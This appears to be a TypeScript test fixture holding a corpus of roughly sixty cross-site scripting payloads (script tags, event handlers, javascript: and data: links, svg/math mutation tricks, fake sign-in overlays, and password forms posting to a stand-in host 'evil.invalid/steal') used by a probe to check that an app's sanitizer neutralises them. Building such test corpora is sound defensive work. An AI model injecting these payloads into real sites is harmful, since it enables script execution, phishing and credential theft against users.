// Hostile markup for the probe: each entry, if the app ever let it act, calls
// `__ran(n)` (or navigates, loads from evil.invalid, draws a fixed layer, a form
// or a password field), which the probe looks for after every step. Each is a
// whole fragment, so that a few can stand one after another in one field.

const RUN = (n: number) => `__ran(${n})`;
const EVIL = 'https://evil.invalid';

const MARKUP_CORPUS: string[] = [
  // Classic script.
  `<script>${RUN(1)}</script>`,
  `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`,
  `<script/xss>${RUN(3)}</script>`,
  `<scr<script>ipt>${RUN(4)}</scr</script>ipt>`,
  // Event handlers.
  `<img src=x onerror="${RUN(5)}">`,
  `<img src="/uploads/imgs/x.jpg" onload="${RUN(6)}">`,
  `<svg onload="${RUN(7)}"></svg>`,
  `<body onload="${RUN(8)}">`,
  `<details open ontoggle="${RUN(9)}"><summary>x</summary></details>`,
  `<video><source onerror="${RUN(10)}"></video>`,
  `<audio src=x onerror="${RUN(11)}"></audio>`,
  `<input autofocus onfocus="${RUN(12)}">`,
  `<div onmouseover="${RUN(13)}" style="width:100vw;height:100vh">hover</div>`,
  `<marquee onstart="${RUN(14)}">x</marquee>`,
  `<img src=x:alert(1) OnErRoR=${RUN(15)}>`,
  `<img src=x onerror&#x3d;"${RUN(16)}">`,
  // javascript: and data: addresses.
  `<a href="javascript:${RUN(17)}">Read more</a>`,
  `<a href="JaVaScRiPt:${RUN(18)}">link</a>`,
  `<a href="java&#x09;script:${RUN(19)}">link</a>`,
  `<a href="  javascript:${RUN(20)}">link</a>`,
  `<a href="data:text/html,<script>${RUN(21)}</script>">link</a>`,
  `<iframe src="javascript:${RUN(22)}"></iframe>`,
  `<object data="data:text/html,<script>${RUN(23)}</script>"></object>`,
  `<embed src="data:text/html,<script>${RUN(24)}</script>">`,
  `<a href="vbscript:${RUN(25)}">link</a>`,
  // svg and math namespace confusion.
  `<svg><animate onbegin="${RUN(26)}" attributeName=x dur=1s></svg>`,
  `<svg><set attributeName=onmouseover to="${RUN(27)}"/></svg>`,
  `<svg><a xlink:href="javascript:${RUN(28)}"><text x=20 y=20>x</text></a></svg>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN(29)}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN(30)}></style></mglyph></table></mtext></math>`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${RUN(31)} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  `<svg><foreignObject><iframe srcdoc="<script>${RUN(32)}</script>"></iframe></foreignObject></svg>`,
  // noscript, template, style, xmp, title mutation cases.
  `<noscript><p title="</noscript><img src=x onerror=${RUN(33)}>"></noscript>`,
  `<template><img src=x onerror=${RUN(34)}></template>`,
  `<style><img src=x onerror=${RUN(35)}></style>`,
  `<xmp><p title="</xmp><img src=x onerror=${RUN(36)}>"></xmp>`,
  `<title><img src=x onerror=${RUN(37)}></title>`,
  `<noembed><img title="</noembed><img src=x onerror=${RUN(38)}>"></noembed>`,
  `<textarea><img title="</textarea><img src=x onerror=${RUN(39)}>"></textarea>`,
  `<iframe srcdoc="&lt;img src=x onerror=${RUN(40)}&gt;"></iframe>`,
  // Attribute and text breaking, for texts that go into attributes or plain text.
  `"><img src=x onerror=${RUN(41)}>`,
  `'><svg onload=${RUN(42)}>`,
  `</span></div><img src=x onerror=${RUN(43)}>`,
  `{{constructor.constructor('${RUN(44)}')()}}`,
  `\${${RUN(45)}}`,
  // CSS layers over the screen.
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. Sign in again.</div>`,
  `<style>body{display:none}</style>`,
  `<link rel="stylesheet" href="${EVIL}/x.css">`,
  `<span style="position:fixed;top:0;left:0;width:100%;height:100%;background:url(${EVIL}/bg.png)">x</span>`,
  // Forms and password fields.
  `<form action="${EVIL}/steal" method="post"><input type="password" name="pw"><button>Sign in</button></form>`,
  `<input type="password" name="pw" placeholder="Password">`,
  `<button formaction="${EVIL}/steal">Continue</button>`,
  // Frames, meta refresh, base.
  `<iframe src="${EVIL}/frame"></iframe>`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<base href="${EVIL}/">`,
  `<img src="${EVIL}/pixel.gif">`,
  `<img src="//evil.invalid/pixel.gif">`,
  `<img srcset="${EVIL}/a.png 1x">`,
  // A plain link off the origin: it may stand, but a tap never takes the app's page away.
  `<a href="${EVIL}/away">away</a>`,
  // Entities that must stay text.
  `&lt;script&gt;${RUN(60)}&lt;/script&gt;`,
];

/** Payloads in groups a single screen walk carries together. */
export function corpusBatches(size: number): string[][] {
  const batches: string[][] = [];
  for (let at = 0; at < MARKUP_CORPUS.length; at += size) batches.push(MARKUP_CORPUS.slice(at, at + size));
  return batches;
}
